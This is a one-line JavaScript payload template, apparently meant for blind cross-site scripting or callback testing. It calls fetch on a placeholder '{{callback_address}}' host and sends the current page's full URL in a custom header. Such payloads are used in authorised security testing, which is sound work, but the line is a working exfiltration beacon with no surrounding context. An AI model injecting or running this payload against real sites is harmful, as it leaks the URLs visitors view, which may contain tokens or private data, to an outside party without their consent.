fetch("{{callback_address}}",{headers:{"Full-Url":window.location.href}})
